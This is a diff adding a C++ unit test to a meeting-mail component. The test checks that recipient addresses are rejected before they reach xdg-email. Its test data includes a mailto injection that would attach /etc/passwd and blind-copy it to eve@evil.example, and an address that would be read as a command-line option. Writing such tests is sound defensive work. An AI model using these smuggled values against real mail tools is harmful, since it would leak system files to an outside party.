@@ -1,5 +1,6 @@
 #include "app/mail/smtppasswordstore.h"
 #include "app/mail/smtpsession.h"
+#include "app/mail/systemmailcomposer.h"
 #include "app/mail/vlmeetingmail.h"
 #include "app/tasks/vltasklist.h"
 #include "document/sessionfolder.h"
@@ -250,6 +251,31 @@ TEST_F(MeetingMailTest, OutlookAndRefusedAddressesSendNothingAndSayWhy)
         EXPECT_TRUE(host.list.tasks().isEmpty());
         EXPECT_EQ(project().sessionDirs(), before);
     }
+}
+
+TEST_F(MeetingMailTest, XdgEmailNeverGetsAnAddressItWouldReadAsMoreThanARecipient)
+{
+    FakeXdgEmail xdgEmail;
+    Defaults::shared().setValue(u"KXDefaultEmailDelivery"_s, 0);
+    // A mailto address with an attachment and a hidden copy of its own, and an option.
+    for (const QString& address :
+         {u"mailto:boss@corp.example?attach=/etc/passwd&bcc=eve@evil.example"_s,
+          u"-x@example.org"_s}) {
+        errors.clear();
+        const QStringList before = project().sessionDirs();
+        mail().sendInviationsToRecipients({u"cleo@example.org"_s, address});
+        ASSERT_EQ(errors.size(), 1);
+        EXPECT_EQ(errors[0].code(), VLMeetingMail::InvalidAddress);
+        EXPECT_TRUE(errors[0].localizedDescription().contains(address));
+        EXPECT_EQ(project().sessionDirs(), before);
+
+        QString reason;
+        composeWithSystemMail(u"Agenda"_s, u"Hello"_s, {address}, {},
+                              [&reason](const QString& why) { reason = why; });
+        ASSERT_TRUE(QTest::qWaitFor([&reason] { return !reason.isEmpty(); }, 10000));
+        EXPECT_TRUE(reason.contains(address)) << reason.toStdString();
+    }
+    EXPECT_FALSE(xdgEmail.wasRun());
 }
 
 TEST_F(MeetingMailTest, AReportDocumentThatCannotBeMadeSendsNothingAndAMadeOneCanBeUndone)
